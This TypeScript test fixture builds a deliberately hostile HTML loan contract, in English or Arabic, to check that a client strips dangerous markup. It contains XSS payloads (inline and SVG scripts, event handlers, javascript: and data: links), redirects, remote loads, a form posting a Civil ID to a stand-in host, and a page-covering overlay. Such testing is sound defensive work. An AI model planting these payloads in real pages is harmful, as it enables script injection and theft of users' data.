import { createHash } from 'node:crypto';

import type { Context } from '../context';
import type { Locale } from '../http/i18n';
import type { Application, Contract } from '../store/records';

/**
 * Every address the hostile contract points at lives under this host, which
 * never resolves: a client that loads, submits to or navigates to anything of
 * the contract by itself shows up as a request for it.
 */
export const HOSTILE_HOST = 'hostile.invalid';

/** The one address of the hostile contract that may open, and only when the buyer taps it. */
export const HOSTILE_TAPPABLE_LINK = `https://help.${HOSTILE_HOST}/contract-terms`;

/** What the hostile contract's script and handlers would set, had they run. */
export const HOSTILE_GLOBAL = '__hostileContractRan';

/** The paragraph a client must still show, whatever it strips around it. */
export const HOSTILE_MARKER = {
  en: 'This contract carries hostile markup around its text.',
  ar: 'يحمل هذا العقد شيفرة عدائية حول نصه.',
};

/**
 * A contract document that tries everything a client must not let it do:
 * run script (inline, in vector graphics, in event handlers and in a
 * `javascript:` link), redirect (meta refresh, a base address), load remote
 * resources (images, a style sheet, an iframe, an object, an embed, a
 * background in an inline style), submit a form, and cover the page with an
 * absolutely placed block. Its text, in the language asked for, must still be
 * readable. Every remote address is under `HOSTILE_HOST`.
 */
export function hostileContractHtml(locale: Locale): string {
  const L = (en: string, ar: string) => (locale === 'ar' ? ar : en);
  const ran = (how: string) => `window.${HOSTILE_GLOBAL}='${how}';document.title='${how}'`;
  return `<!DOCTYPE html>
<html lang="${locale}" dir="${locale === 'ar' ? 'rtl' : 'ltr'}" onload="${ran('html onload')}">
<head>
<meta charset="utf-8">
<meta http-equiv="refresh" content="0; url=https://refresh.${HOSTILE_HOST}/">
<base href="https://base.${HOSTILE_HOST}/">
<link rel="stylesheet" href="https://styles.${HOSTILE_HOST}/contract.css">
<style>body { display: none } p { background: url(https://styles.${HOSTILE_HOST}/p.png) }</style>
<script>${ran('head script')};alert('head script')</script>
<title>${L('Hostile contract', 'عقد عدائي')}</title>
</head>
<body onload="${ran('body onload')}">
<h1>${L('Car loan agreement', 'عقد قرض سيارة')}</h1>
<p id="hostile-marker">${L(HOSTILE_MARKER.en, HOSTILE_MARKER.ar)}</p>
<script>${ran('body script')};alert('body script');location.href='https://script.${HOSTILE_HOST}/'</script>
<p onclick="${ran('onclick')}" onmouseover="${ran('onmouseover')}">${L('The buyer reads every clause before signing.', 'يقرأ المشتري كل بند قبل التوقيع.')}</p>
<p><img src="x" onerror="${ran('img onerror')};alert('img onerror')" alt="${L('A broken image', 'صورة معطوبة')}"></p>
<p><img src="https://images.${HOSTILE_HOST}/pixel.png" width="1" height="1"></p>
<p><a href="javascript:${ran('javascript link')};alert('javascript link')">${L('A javascript: link', 'رابط javascript:')}</a></p>
<p><a href="data:text/html,&lt;script&gt;alert('data link')&lt;/script&gt;">${L('A data: link', 'رابط data:')}</a></p>
<p><a href="${HOSTILE_TAPPABLE_LINK}" target="_top">${L('The contract terms, on the web', 'شروط العقد على الويب')}</a></p>
<iframe src="https://frames.${HOSTILE_HOST}/" onload="${ran('iframe onload')}">${L('A frame', 'إطار')}</iframe>
<object data="https://objects.${HOSTILE_HOST}/a.swf">${L('An object', 'كائن')}</object>
<embed src="https://objects.${HOSTILE_HOST}/b.swf">
<svg><script>${ran('svg script')}</script></svg>
<form action="https://forms.${HOSTILE_HOST}/collect" method="post">
<label>${L('Civil ID', 'الرقم المدني')}</label><input name="civilId" autofocus onfocus="${ran('input onfocus')}">
<button type="submit">${L('Send', 'إرسال')}</button>
</form>
<div style="position:absolute;top:0;left:0;width:100%;height:100%;background:url(https://images.${HOSTILE_HOST}/cover.png)">${L('A block placed over the page', 'كتلة فوق الصفحة')}</div>
</body>
</html>
`;
}

/**
 * Puts the hostile contract in place of the application's contract, in the
 * language asked for (the buyer's by default). A signature already given
 * stays; an application without a contract gets an unsigned one, which it can
 * be signed through only where it could be signed anyway.
 */
export function serveHostileContract(
  ctx: Context,
  app: Application,
  locale: Locale | null,
): Contract {
  const language = locale ?? ctx.store.users.get(app.userId)?.preferredLocale ?? 'en';
  const html = hostileContractHtml(language);
  const accepted = app.offers.find((o) => o.state === 'Accepted');
  app.contract = {
    offerId: app.contract?.offerId ?? accepted?.id ?? '',
    html,
    locale: language,
    sha256: createHash('sha256').update(html, 'utf8').digest('hex'),
    preparedAt: ctx.now(),
    signedAt: app.contract?.signedAt ?? null,
    signerName: app.contract?.signerName ?? null,
  };
  return app.contract;
}
